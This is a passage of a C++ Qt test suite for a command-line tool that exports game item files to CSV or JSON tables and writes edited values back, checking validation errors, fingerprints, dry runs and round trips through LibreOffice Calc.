        // "040" equals the footlocker's weight of 40 on disk, so it counts as no change and is not
        // reported.
        QVERIFY(table.set(QStringLiteral("footlocker.pro"), QStringLiteral("BaseWeight"), QStringLiteral("040")));
        QVERIFY(table.set(QStringLiteral("footlocker.pro"), QStringLiteral("BasePrice"), QStringLiteral("055")));
        // A UTF-8 byte order mark in front and LF line ends, as some spreadsheets write.
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), "\xEF\xBB\xBF" + table.toCsv("\n")));
        QMap<QString, QByteArray> expected = snapshot(dir.path());
        expected[QStringLiteral("footlocker.pro")] =
            withChanges(expected[QStringLiteral("footlocker.pro")], QStringLiteral("30:00000037"));

        const Run run = cli(applyArguments(), dir.path());
        QCOMPARE(run.err, QByteArray());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(run.out, "footlocker.pro: BasePrice: 50 -> 55\n" + summary(int(shownSamples().size()), 1, 1));
        QCOMPARE(snapshot(dir.path()), expected);
    }

    // Each bad cell or file, beside a good change in another row: its line,
    // and no file written at all.
    void badCells_data()
    {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("column");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("reason");
        // The text the program writes for a value a field cannot hold.
        const QString unvalid = QStringLiteral("Error, unvalid value!");
        const auto row = [](const char *name, const char *file, const char *column, const QString &cell,
                            const QString &reason) {
            QTest::newRow(name) << QString::fromUtf8(file) << QString::fromUtf8(column) << cell << reason;
        };
        // 32768 is refused for BasePrice, though the field is stored in four bytes.
        row("price 32768", "SWORD.PRO", "BasePrice", "32768", unvalid);
        row("text for a number", "SWORD.PRO", "BasePrice", "12a", unvalid);
        row("empty number", "SWORD.PRO", "BasePrice", "", unvalid);
        row("fraction", "SWORD.PRO", "BasePrice", "300.5", unvalid);
        // A fire sound of 256 does not fit its one byte, whose largest value is 255.
        row("fire sound past its byte", "SWORD.PRO", "WFireSound", "256", unvalid);
        row("list text no entry has", "SWORD.PRO", "BaseGround", "nosuch.frm",
            QStringLiteral("no entry of the list reads \"nosuch.frm\""));
        // A frame written by number must still have an entry in the list.
        row("frame no entry holds", "SWORD.PRO", "BaseGround", "[192]", unvalid);
        row("attack mode no entry holds", "rattler_smg.pro", "WMode1", "[2]", unvalid);
        row("a field of another type", "SWORD.PRO", "ArAC", "3", QStringLiteral("a weapon item has no such field"));
        // BaseID and BaseType are shown but read-only, so editing them is an error, not ignored.
        row("item number", "SWORD.PRO", "BaseID", "7", QStringLiteral("the editor never stores it"));
        row("item type", "SWORD.PRO", "BaseType", "armor", QStringLiteral("the editor never stores it"));
        row("name outside the code page", "SWORD.PRO", "BaseName", QStringLiteral("Blade \u5200"),
            QStringLiteral("\"Blade \u5200\" cannot be written in windows-1252"));
        // Changing a row's File cell points that row at another file; the rows below try one that
        // does not exist, one that is not an item, and rattler_smg.pro under other names.
        row("missing file", "SWORD.PRO", "File", "missing.pro", QStringLiteral("Can not load missing.pro !"));
        row("no item file", "SWORD.PRO", "File", "bad_text_id.pro", QStringLiteral("This is not a VT2 item file!"));
        // "%1" is filled in by badCells with rattler_smg.pro's row, which the bad row repeats.
        row("a file twice", "SWORD.PRO", "File", "./rattler_smg.pro", QStringLiteral("the same file as row %1"));
        row("a file twice through a symbolic link", "SWORD.PRO", "File", "linked.pro",
            QStringLiteral("the same file as row %1"));
        row("a file twice through a hard link", "SWORD.PRO", "File", "hard.pro",
            QStringLiteral("the same file as row %1"));
        // A blank fingerprint is refused; --force is named as the way past.
        row("no fingerprint", "SWORD.PRO", "Fingerprint", " ",
            QStringLiteral("no fingerprint to tell whether the file has changed since the table was made (--force "
                           "stores into it all the same)"));
        // A well-formed prefix with other digits, so the file looks changed since the table was
        // made.
        row("fingerprint of other bytes", "SWORD.PRO", "Fingerprint", "sha256:00",
            QStringLiteral("the file has changed since the table was made (--force stores into it all the same)"));
    }

    void badCells()
    {
        QFETCH(QString, file);
        QFETCH(QString, column);
        QFETCH(QString, cell);
        QFETCH(QString, reason);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        // Other names of a file the table names.
        QVERIFY(QFile::link(QStringLiteral("rattler_smg.pro"), dir.filePath(QStringLiteral("linked.pro"))));
        // The hard link is made with the POSIX call, which returns 0 on success.
        QCOMPARE(::link(QFile::encodeName(dir.filePath(QStringLiteral("rattler_smg.pro"))).constData(),
                        QFile::encodeName(dir.filePath(QStringLiteral("hard.pro"))).constData()),
                 0);
        Table table = Table::parse(cli(tableArguments(shownSamples()), dir.path()).out);
        // Indexes in table.rows, header at 0; the message counts lines from 1, hence row + 1
        // below.
        const qsizetype row = table.rowOf(file);
        const qsizetype goodRow = table.rowOf(QStringLiteral("rattler_smg.pro"));
        // A valid change in another row, which must not be written either, since one bad cell
        // stops the whole run.
        QVERIFY(table.set(QStringLiteral("rattler_smg.pro"), QStringLiteral("BasePrice"), QStringLiteral("1001")));
        QVERIFY(table.set(file, column, cell));
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        const QMap<QString, QByteArray> before = snapshot(dir.path());

        const Run run = cli(applyArguments(), dir.path());
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.out, QByteArray());
        // Exactly one error line naming row and column, then the closing line; a reason with %1
        // gets rattler_smg.pro's row number.
        QCOMPARE(run.err,
                 QStringLiteral("row %1, column %2: %3\nprotowright-cli: nothing written\n")
                     .arg(row + 1)
                     .arg(column, reason.contains(u'%') ? reason.arg(goodRow + 1) : reason)
                     .toUtf8());
        // Even the good row's price was not stored.
        QCOMPARE(snapshot(dir.path()), before);
    }

    // Tables that cannot be read at all: nothing is written. The table is
    // t.csv unless source names another; size makes it (or standard input)
    // that large.
    void unreadableTables_data()
    {
        QTest::addColumn<QByteArray>("table");
        QTest::addColumn<bool>("messages");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QByteArray>("err");
        QTest::addColumn<QString>("source");
        // Size, when above 0, is the length the table or standard input is grown to.
        QTest::addColumn<qint64>("size");
        const QString csv = QStringLiteral("t.csv");
        // A quote opened in row 3 runs to the end of the file.
        QTest::newRow("quote never closed")
            << QByteArray("File,BasePrice\r\nSWORD.PRO,1\r\n\"SWORD.PRO,2\r\n") << true << 1
            << QByteArray("t.csv: row 3: a quote is never closed\n") << csv << qint64(0);
        QTest::newRow("no File column") << QByteArray("Path,BasePrice\r\nSWORD.PRO,1\r\n") << true << 1
                                        << QByteArray("t.csv: the table has no File column\n") << csv << qint64(0);
        // "\xE4" is a Latin-1 byte that is not valid UTF-8 here.
        QTest::newRow("not UTF-8") << QByteArray("File,BaseName\r\nSWORD.PRO,Bl\xE4"
                                                 "de\r\n")
                                   << true << 1 << QByteArray("t.csv: the table is not UTF-8\n") << csv << qint64(0);
        // Name and description cells need a message file: without --msg or --data this is a usage
        // error, exit 2.
        QTest::newRow("names without pro_item.msg")
            << QByteArray("File,BaseName\r\nSWORD.PRO,Blade\r\n") << false << 2
            << QByteArray("t.csv: the table has names and descriptions; give --msg or --data to store them\n") << csv
            << qint64(0);
        // When the header has no File column, the program looks for another separator and names
        // it.
        QTest::newRow("separated by semicolons")
            << QByteArray("File;Fingerprint;BasePrice\r\nSWORD.PRO;sha256:0;1\r\n") << true << 1
            << QByteArray("t.csv: the table has no File column; its header is separated by semicolons, not by "
                          "commas: save the table with comma as the separator\n")
            << csv << qint64(0);
        QTest::newRow("separated by tabs")
            << QByteArray("File\tFingerprint\tBasePrice\r\nSWORD.PRO\tsha256:0\t1\r\n") << true << 1
            << QByteArray("t.csv: the table has no File column; its header is separated by tabs, not by commas: "
                          "save the table with comma as the separator\n")
            << csv << qint64(0);
        // COLUMNS: every column table writes, in its order, with the Source
        // of a table of the whole game after File.
        QTest::newRow("a column no field has")
            << QByteArray("File,Fingerprint,baseprice\r\nSWORD.PRO,sha256:0,1\r\n") << true << 1
            << QByteArray("t.csv: no column is named baseprice (letter case counts: BasePrice); the columns are "
                          "COLUMNS\n")
            << csv << qint64(0);
        // A JSON table is recognised by its content even in a file named t.csv, and its field
        // names go through the same check.
        QTest::newRow("a JSON field no item has")
            << QByteArray("{\"file\":\"SWORD.PRO\",\"fields\":{\"WFireNoise\":{\"value\":3}}}\n") << true << 1
            << QByteArray("t.csv: no column is named WFireNoise; the columns are COLUMNS\n") << csv << qint64(0);
        // source here is /dev/zero; nothing is written to t.csv for this row.
        QTest::newRow("a device") << QByteArray() << true << 1
                                  << QByteArray("/dev/zero: can not read the table: a character device, not a "
                                                "regular file\n")
                                  << QStringLiteral("/dev/zero") << qint64(0);
        // 256 × 1024 × 1024 + 1 = 268435457 bytes, one over the limit of 268435456 that the
        // message gives.
        QTest::newRow("a file past the limit")
            << QByteArray("File,Fingerprint\r\n") << true << 1
            << QByteArray("t.csv: can not read the table: larger than the limit of 268435456 bytes\n") << csv
            << qint64(256 * 1024 * 1024 + 1);
        QTest::newRow("standard input past the limit")
            << QByteArray("File,Fingerprint\r\n") << true << 1
            << QByteArray("-: can not read the table: larger than the limit of 268435456 bytes\n")
            << QStringLiteral("-") << qint64(256 * 1024 * 1024 + 1);
    }

    void unreadableTables()
    {
        QFETCH(QByteArray, table);
        QFETCH(bool, messages);
        QFETCH(int, exitCode);
        QFETCH(QByteArray, err);
        QFETCH(QString, source);
        QFETCH(qint64, size);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        if (err.contains("COLUMNS")) {
            // A one-file table's header, up to its first CR, gives the column list for the
            // message.
            const QByteArray made = cli(tableArguments({QStringLiteral("SWORD.PRO")}), dir.path()).out;
            // The message lists Source after File and separates names with a comma and a space.
            err.replace("COLUMNS", made.left(made.indexOf('\r')).replace("File,", "File,Source,").replace(",", ", "));
        }
        QByteArray input;
        if (source == u"-") {
            // Padded with spaces to size bytes and fed to standard input; the whole input is
            // written, unlike the sparse file.
            input = table.leftJustified(size, ' ');
        } else if (source == u"t.csv") {
            QVERIFY(writeBytes(dir.filePath(source), table));
            // Sparse: the limit is found before a byte is read.
            if (size > 0)
                QVERIFY(QFile::resize(dir.filePath(source), size));
        }
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        // Only the rows that test the missing message file leave out --msg.
        const Run run = cli((messages ? QStringList{QStringLiteral("apply"), QStringLiteral("--msg"), Messages}
                                      : QStringList{QStringLiteral("apply")})
                                + QStringList{source},
                            dir.path(), input);
        QCOMPARE(run.exitCode, exitCode);
        QCOMPARE(run.err, err);
        QCOMPARE(run.out, QByteArray());
        QCOMPARE(snapshot(dir.path()), before);
    }

    // A file changed since the table was made is refused, and stored into
    // with --force; the cells that equal its new values change nothing.
    void fingerprint()
    {
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        Table table = Table::parse(cli(tableArguments(shownSamples()), dir.path()).out);
        // The user's edit: the sword's weight from 4 to 5.
        QVERIFY(table.set(QStringLiteral("SWORD.PRO"), QStringLiteral("BaseWeight"), QStringLiteral("5")));
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        const QString sword = dir.filePath(QStringLiteral("SWORD.PRO"));
        // After the table was made, the file on disk gets a price of 400, hex 190, so its bytes no
        // longer match the fingerprint.
        const QByteArray changed = withChanges(readBytes(sword), QStringLiteral("30:00000190"));
        QVERIFY(writeBytes(sword, changed));
        const QMap<QString, QByteArray> before = snapshot(dir.path());

        Run run = cli(applyArguments(), dir.path());
        QCOMPARE(run.exitCode, 1);
        // The error is in SWORD.PRO's row, in the Fingerprint column.
        QVERIFY2(run.err.startsWith(QStringLiteral("row %1, column Fingerprint: ")
                                        .arg(table.rowOf(QStringLiteral("SWORD.PRO")) + 1)
                                        .toUtf8()),
                 run.err.constData());
        QCOMPARE(snapshot(dir.path()), before);

        // The price of 400 is the file's; the table's 300 is not a change
        // the user made, but --force stores every cell that differs.
        run = cli(applyArguments({QStringLiteral("--force")}), dir.path());
        QCOMPARE(run.exitCode, 0);
        // Both the weight and the table's old price are reported, since each differs from the
        // file: 1 file, 2 cells.
        QCOMPARE(run.out,
                 "SWORD.PRO: BaseWeight: 4 -> 5\nSWORD.PRO: BasePrice: 400 -> 300\n"
                     + summary(int(shownSamples().size()), 1, 2));
        // On the changed file: weight 5 at 2C, and 300, hex 12C, back at 30.
        QCOMPARE(readBytes(sword), withChanges(changed, QStringLiteral("2C:00000005 30:0000012C")));
    }

    // The fingerprint covers the name and description the table shows: one
    // changed in pro_item.msg since (by the window, by set) is not put back
    // in silence. A row without a fingerprint is refused too. --force stores
    // the row all the same. A table without names needs no fingerprint of
    // them. The table is table's CSV or show's JSON.
    void fingerprintOfTexts_data()
    {
        QTest::addColumn<bool>("json");
        // Either side of ">" is a text in pro_item.msg; an empty value leaves the file as it is.
        QTest::addColumn<QByteArray>("messages"); // "FROM>TO": pro_item.msg changed after the table was made
        QTest::addColumn<QString>("edit");        // what is done to the table besides the price
        QTest::addColumn<QByteArray>("err");      // empty: the price is stored
        const QByteArray renamed = "{600}{}{Short Sword}>{600}{}{Long Sword}";
        const QByteArray described = "thrusting.}>thrusting. Rusty.}";
        const QByteArray textsChanged = "the name or description has changed since the table was made (--force "
                                        "stores into it all the same)";
        const QByteArray noFingerprint = "no fingerprint to tell whether the file has changed since the table was "
                                         "made (--force stores into it all the same)";
        // CSV rows count the header, so SWORD.PRO's row is row 2; in JSON the first item is row 1.
        QTest::newRow("name changed") << false << renamed << QString()
                                      << "row 2, column Fingerprint: " + textsChanged + '\n';
        QTest::newRow("description changed")
            << false << described << QString() << "row 2, column Fingerprint: " + textsChanged + '\n';
        QTest::newRow("name changed, JSON")
            << true << renamed << QString() << "row 1, column Fingerprint: " + textsChanged + '\n';
        // With the name and description columns dropped, a changed name in the message file does
        // not stop the price from being stored.
        QTest::newRow("name changed, table without names")
            << false << renamed << QStringLiteral("no texts") << QByteArray();
        // A fingerprint cut before its dash covers only the file's bytes, which is refused while
        // the table shows names.
        QTest::newRow("fingerprint of the file alone")
            << false << QByteArray() << QStringLiteral("file part")
            << QByteArray("row 2, column Fingerprint: the fingerprint does not cover the name and description "
                          "(--force stores into it all the same)\n");
        // Both files' rows are refused, each on a line of its own.
        QTest::newRow("no Fingerprint column")
            << false << QByteArray() << QStringLiteral("no fingerprints")
            << "row 2, column Fingerprint: " + noFingerprint + "\nrow 3, column Fingerprint: " + noFingerprint + '\n';
        QTest::newRow("JSON without fingerprints")
            << true << QByteArray() << QStringLiteral("no fingerprints")
            << "row 1, column Fingerprint: " + noFingerprint + "\nrow 2, column Fingerprint: " + noFingerprint + '\n';
    }

    void fingerprintOfTexts()
    {
        QFETCH(bool, json);
        QFETCH(QByteArray, messages);
        QFETCH(QString, edit);
        QFETCH(QByteArray, err);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        const QStringList files = {QStringLiteral("SWORD.PRO"), QStringLiteral("rattler_smg.pro")};
        QByteArray made;
        if (json) {
            made = cli(QStringList{QStringLiteral("show"), QStringLiteral("--format=json"), QStringLiteral("--msg"),
                                   Messages}
                           + files,
                       dir.path())
                       .out;
            // show writes the price as a JSON member; the string is edited in place to 350.
            QVERIFY(made.contains("\"BasePrice\":{\"value\":300}"));
            made.replace("\"BasePrice\":{\"value\":300}", "\"BasePrice\":{\"value\":350}");
            if (edit == u"no fingerprints") {
                // Removes each fingerprint member with the comma after it, so the JSON stays
                // valid.
                static const QRegularExpression member(QStringLiteral("\"fingerprint\":\"[^\"]*\","));
                made = QString::fromUtf8(made).remove(member).toUtf8();
            }
        } else {
            Table table = Table::parse(cli(tableArguments(files), dir.path()).out);
            QVERIFY(table.set(QStringLiteral("SWORD.PRO"), QStringLiteral("BasePrice"), QStringLiteral("350")));
            // Removes a column from the header and every row, using its index in the header.
            const auto dropColumn = [&](const QString &name) {
                const qsizetype column = table.column(name);
                for (QStringList &row : table.rows)
                    row.removeAt(column);
            };
            if (edit == u"no texts") {
                dropColumn(QStringLiteral("BaseName"));
                dropColumn(QStringLiteral("BaseDes"));
            } else if (edit == u"no fingerprints") {
                dropColumn(QStringLiteral("Fingerprint"));
            } else if (edit == u"file part") {
                const QString cell = table.cell(QStringLiteral("SWORD.PRO"), QStringLiteral("Fingerprint"));
                // A full fingerprint has a dash between the file part and the texts part.
                QVERIFY(cell.contains(u'-'));
                // Keeps only the part before the first dash.
                QVERIFY(
                    table.set(QStringLiteral("SWORD.PRO"), QStringLiteral("Fingerprint"), cell.section(u'-', 0, 0)));
            }
            made = table.toCsv();
        }
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), made));
        // pro_item.msg is changed after the table, so the texts on disk differ from those the
        // fingerprint covers.
        if (!messages.isEmpty()) {
            const QList<QByteArray> change = messages.split('>');
            QByteArray lines = readBytes(dir.filePath(Messages));
            QVERIFY(lines.contains(change.at(0)));
            QVERIFY(writeBytes(dir.filePath(Messages), lines.replace(change.at(0), change.at(1))));
        }
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        // The sword's bytes as they should be after a stored price of 350.
        const QByteArray priced = withChanges(before[QStringLiteral("SWORD.PRO")], QStringLiteral("30:0000015E"));

        Run run = cli(applyArguments(), dir.path());
        if (err.isEmpty()) {
            QCOMPARE(run.err, QByteArray());
            QCOMPARE(run.exitCode, 0);
            QCOMPARE(run.out, "SWORD.PRO: BasePrice: 300 -> 350\n" + summary(2, 1, 1));
            QCOMPARE(readBytes(dir.filePath(QStringLiteral("SWORD.PRO"))), priced);
            // Apply stores the price without writing the table's old name back over the changed
            // one.
            QCOMPARE(readBytes(dir.filePath(Messages)), before[Messages]);
            return;
        }
        // All error lines, then the closing line; exit 1 and nothing written.
        QCOMPARE(run.err, err + "protowright-cli: nothing written\n");
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.out, QByteArray());
        QCOMPARE(snapshot(dir.path()), before);

        // The refused row is stored with --force; only the sword's bytes are checked here.
        run = cli(applyArguments({QStringLiteral("--force")}), dir.path());
        QCOMPARE(run.err, QByteArray());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(readBytes(dir.filePath(QStringLiteral("SWORD.PRO"))), priced);
    }

    // --dry-run says the changes and writes nothing.
    void dryRun()
    {
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        Table table = Table::parse(cli(tableArguments(shownSamples()), dir.path()).out);
        QVERIFY(table.set(QStringLiteral("SWORD.PRO"), QStringLiteral("BasePrice"), QStringLiteral("350")));
        // The description lives in pro_item.msg, so this edit changes a second file.
        QVERIFY(table.set(QStringLiteral("SWORD.PRO"), QStringLiteral("BaseDes"), QStringLiteral("Sharp.")));
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        const Run run = cli(applyArguments({QStringLiteral("--dry-run")}), dir.path());
        QCOMPARE(run.exitCode, 0);
        // Both changes are reported as in a real run: 2 files, SWORD.PRO and pro_item.msg, with a
        // note that nothing was written.
        QCOMPARE(run.out,
                 QByteArray("SWORD.PRO: BasePrice: 300 -> 350\n"
                            "SWORD.PRO: BaseDes: \"A short, broad blade. Good for swinging and for thrusting.\" -> "
                            "\"Sharp.\"\n")
                     + QStringLiteral("%1 rows read, 2 files changed, 2 cells changed (dry run: nothing written)\n")
                           .arg(shownSamples().size())
                           .toUtf8());
        QCOMPARE(snapshot(dir.path()), before);
    }

    // A file that cannot be written is found before the first write, so
    // nothing is written, in the real run as in the dry run: exit 2, the
    // save's lines.
    void unwritableFile_data()
    {
        QTest::addColumn<bool>("dryRun");
        QTest::newRow("real run") << false;
        QTest::newRow("dry run") << true;
    }

    void unwritableFile()
    {
        QFETCH(bool, dryRun);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        const QStringList files = {QStringLiteral("ammo_45_sp.pro"), QStringLiteral("SWORD.PRO"),
                                   QStringLiteral("tube_launcher.pro")};
        Table table = Table::parse(cli(tableArguments(files), dir.path()).out);
        // Each of the three files gets a price of 7, and tube_launcher.pro a new name in
        // pro_item.msg.
        for (const QString &file : files)
            QVERIFY(table.set(file, QStringLiteral("BasePrice"), QStringLiteral("7")));
        QVERIFY(table.set(QStringLiteral("tube_launcher.pro"), QStringLiteral("BaseName"), QStringLiteral("Tube")));
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        const QString sword = dir.filePath(QStringLiteral("SWORD.PRO"));
        // SWORD.PRO is made read-only; ammo_45_sp.pro comes before it in the table, so nothing
        // being written shows the check is done before any write.
        QVERIFY(QFile::setPermissions(sword, QFile::ReadOwner | QFile::ReadGroup | QFile::ReadOther));
        const QMap<QString, QByteArray> before = snapshot(dir.path());

        const Run run = cli(dryRun ? applyArguments({QStringLiteral("--dry-run")}) : applyArguments(), dir.path());
        // A file that cannot be saved ends the run with exit 2, also with --dry-run.
        QCOMPARE(run.exitCode, 2);
        QCOMPARE(run.out, QByteArray());
        QCOMPARE(run.err, QByteArray("SWORD.PRO: Can not save SWORD.PRO !\nprotowright-cli: nothing written\n"));
        // The run's reasons start with the cause of the failed save.
        QVERIFY2(run.reasons.startsWith("protowright: can not save SWORD.PRO: "), run.reasons.constData());
        QCOMPARE(snapshot(dir.path()), before);
    }

    // A long run says how far it is on standard error when that is a
    // terminal, and nothing in a log or a pipe.
    void progressOnATerminalOnly()
    {
        QTemporaryDir dir;
        const QByteArray sword = readBytes(QDir(SamplesDir).filePath(QStringLiteral("SWORD.PRO")));
        QStringList files;
        // 1000 copies of SWORD.PRO, named c0000.pro to c0999.pro: arg with width 4, base 10 and
        // fill '0'.
        for (int i = 0; i < 1000; ++i) {
            files.append(QStringLiteral("c%1.pro").arg(i, 4, 10, QLatin1Char('0')));
            QVERIFY(writeBytes(dir.filePath(files.last()), sword));
        }
        const Run table = cli(
            QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")} + files, dir.path());
        QCOMPARE(table.exitCode, 0);
        const QStringList apply = {QStringLiteral("apply"), QStringLiteral("t.csv")};

        // Standard error here is a pipe, so no progress is written.
        const Run piped = cli(apply, dir.path());
        QCOMPARE(piped.exitCode, 0);
        QCOMPARE(piped.err, QByteArray());
        QCOMPARE(piped.out, summary(1000, 0, 0));

        const PseudoTerminal terminal;
        QVERIFY(terminal.isOpen());
        QProcess process;
        process.setProgram(Cli);
        process.setArguments(apply);
        process.setWorkingDirectory(dir.path());
        // Only standard error goes to the pseudo-terminal; standard output stays a pipe that the
        // test reads.
        process.setStandardErrorFile(terminal.path());
        process.start();
        // Waits up to 120 seconds for the 1000 rows.
        QVERIFY(process.waitForFinished(120000));
        QCOMPARE(process.exitCode(), 0);
        QCOMPARE(process.readAllStandardOutput(), summary(1000, 0, 0));
        // Put out, then wiped before the summary.
        QCOMPARE(terminal.shown(), QByteArray("\rchecking row 1000 of 1000\r\x1b[K"));
    }

    // show's JSON, from standard input, with the same rules, its fingerprint
    // among them.
    void applyJson()
    {
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        // show output in JSON for two files, made again whenever a fresh copy is needed.
        const auto shown = [&] {
            return cli({QStringLiteral("show"), QStringLiteral("--format=json"), QStringLiteral("--msg"), Messages,
                        QStringLiteral("SWORD.PRO"), QStringLiteral("rattler_smg.pro")},
                       dir.path())
                .out;
        };
        QByteArray json = shown();
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        // "-" reads the table from standard input.
        const QStringList apply = {QStringLiteral("apply"), QStringLiteral("--msg"), Messages, QStringLiteral("-")};
        Run run = cli(apply, dir.path(), json);
        QCOMPARE(run.exitCode, 0);
        // The JSON as show wrote it changes nothing: 2 rows, 0 changes.
        QCOMPARE(run.out, summary(2, 0, 0));
        QCOMPARE(snapshot(dir.path()), before);

        QVERIFY(json.contains("\"BaseGround\":{\"value\":28,"));
        // Frame 28 to 46, stored as the two bytes 002E.
        json.replace("\"BaseGround\":{\"value\":28,", "\"BaseGround\":{\"value\":46,");
        run = cli(apply, dir.path(), json);
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(readBytes(dir.filePath(QStringLiteral("SWORD.PRO"))),
                 withChanges(before[QStringLiteral("SWORD.PRO")], QStringLiteral("0A:002E")));

        // The lines of before the change no longer match SWORD.PRO.
        run = cli(apply, dir.path(), json);
        // The first JSON's fingerprint no longer matches SWORD.PRO after the write above, so the
        // same input is now refused.
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.err,
                 QByteArray("row 1, column Fingerprint: the file has changed since the table was made "
                            "(--force stores into it all the same)\nprotowright-cli: nothing written\n"));

        // A fresh JSON whose fingerprint matches again, so only the bad value is refused.
        json = shown();
        // 256 does not fit the fire sound's byte.
        json.replace("\"WFireSound\":{\"value\":83}", "\"WFireSound\":{\"value\":256}");
        run = cli(apply, dir.path(), json);
        QCOMPARE(run.exitCode, 1);
        // SWORD.PRO is the first object, so its error is in row 1.
        QCOMPARE(run.err,
                 QByteArray("row 1, column WFireSound: Error, unvalid value!\nprotowright-cli: nothing written\n"));
    }

    // Through a real spreadsheet program: the table to ODS and back to CSV
    // in LibreOffice Calc changes nothing when applied; one cell changed in
    // the CSV that Calc wrote changes only that field's bytes.
    void roundTripThroughCalc()
    {
        // The test is skipped when no soffice program is on the PATH.
        const QString office = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (office.isEmpty())
            QSKIP("LibreOffice Calc is not installed (bash scripts/setup.sh test installs it)");
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        QCOMPARE(
            cli(tableArguments(shownSamples()) + QStringList{QStringLiteral("-o"), QStringLiteral("t.csv")}, dir.path())
                .exitCode,
            0);
        // t.csv is replaced by what Calc exported.
        QVERIFY(throughCalc(office, dir, QStringLiteral("t.csv")));

        const QMap<QString, QByteArray> before = snapshot(dir.path());
        Run run = cli(applyArguments(), dir.path());
        QCOMPARE(run.err, QByteArray());
        // Calc's CSV applied as it is changes nothing.
        QCOMPARE(run.out, summary(int(shownSamples().size()), 0, 0));
        QCOMPARE(snapshot(dir.path()), before);

        QByteArray calcCsv = readBytes(dir.filePath(QStringLiteral("t.csv")));
        Table table = Table::parse(calcCsv);
        // Calc kept the number as written.
        QCOMPARE(table.cell(QStringLiteral("tube_launcher.pro"), QStringLiteral("WMaxDmg")), QStringLiteral("100"));
        QVERIFY(table.set(QStringLiteral("tube_launcher.pro"), QStringLiteral("WMaxDmg"), QStringLiteral("120")));
        // The cells read from Calc's CSV are written again with the one change.
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        QMap<QString, QByteArray> expected = snapshot(dir.path());
        expected[QStringLiteral("tube_launcher.pro")] =
            withChanges(expected[QStringLiteral("tube_launcher.pro")], QStringLiteral("43:0078"));
        run = cli(applyArguments(), dir.path());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(run.out, "tube_launcher.pro: WMaxDmg: 100 -> 120\n" + summary(int(shownSamples().size()), 1, 1));
        QCOMPARE(snapshot(dir.path()), expected);
    }

    // Texts that Calc would take for numbers, dates or formulas, in names,
    // descriptions and a game's frame list: Calc keeps each as the table
    // wrote it, evaluates none, and the table applied back writes nothing.
    void textsThroughCalc()
    {
        const QString office = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (office.isEmpty())
            QSKIP("LibreOffice Calc is not installed (bash scripts/setup.sh test installs it)");
        QTemporaryDir dir;
        QVERIFY(makeGame(dir));
        const QString messages = dir.filePath(QStringLiteral("text/english/game/pro_item.msg"));
        // Each item's line from 600 on takes one of the 18 risky texts in turn.
        QVERIFY(writeBytes(messages, withItemTexts(readBytes(messages), RiskyTexts)));
        QByteArray frames;
        // Entry n reads RiskyTexts[n % 18]; e.g. frame 28 reads "1e5", since 28 % 18 = 10.
        for (int line = 0; line < 600; ++line)
            frames += RiskyTexts.at(line % RiskyTexts.size()).toLatin1() + "\r\n";
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("art/items/items.lst")), frames));
        const QStringList data = {QStringLiteral("--data"), dir.path()};
        const Run made = cli(QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")} + data
                                 + shownSamples(),
                             dir.path());
        QCOMPARE(made.err, QByteArray());
        QCOMPARE(made.exitCode, 0);
        const QByteArray written = readBytes(dir.filePath(QStringLiteral("t.csv")));
        const Table ours = Table::parse(written);
        // Number-like texts are quoted but get no apostrophe.
        QVERIFY(written.contains(",\".223\",\"10mm\","));
        // Texts that start with = or + keep their guard in the cells as written.
        QCOMPARE(ours.cell(QStringLiteral("footlocker.pro"), QStringLiteral("BaseName")), QStringLiteral("'=1+1"));
        QCOMPARE(ours.cell(QStringLiteral("footlocker.pro"), QStringLiteral("BaseDes")), QStringLiteral("'+5"));

        QVERIFY(throughCalc(office, dir, QStringLiteral("t.csv")));
        const Table calcs = Table::parse(readBytes(dir.filePath(QStringLiteral("t.csv"))));
        // Calc may drop neither rows nor cells.
        QCOMPARE(calcs.rows.size(), ours.rows.size());
        for (qsizetype row = 0; row < ours.rows.size(); ++row) {
            QCOMPARE(calcs.rows.at(row).size(), ours.rows.at(row).size());
            for (qsizetype column = 0; column < ours.rows.at(row).size(); ++column) {
                // A Calc that hid the apostrophe would write the bare text,
                // which apply reads back as well; any other change is not.
                const QString &mine = ours.rows.at(row).at(column);
                const QString &theirs = calcs.rows.at(row).at(column);
                // Apply takes a guarded and a bare text the same way, so both are allowed; any
                // other change fails with row, column name and both cells.
                QVERIFY2(theirs == mine || (mine.startsWith(u'\'') && theirs == mine.mid(1)),
                         qPrintable(QStringLiteral("row %1, %2: %3 -> %4")
                                        .arg(row + 1)
                                        .arg(ours.rows.at(0).at(column), mine, theirs)));
            }
        }

        const QMap<QString, QByteArray> before = snapshot(dir.path());
        const Run run =
            cli(QStringList{QStringLiteral("apply")} + data + QStringList{QStringLiteral("t.csv")}, dir.path());
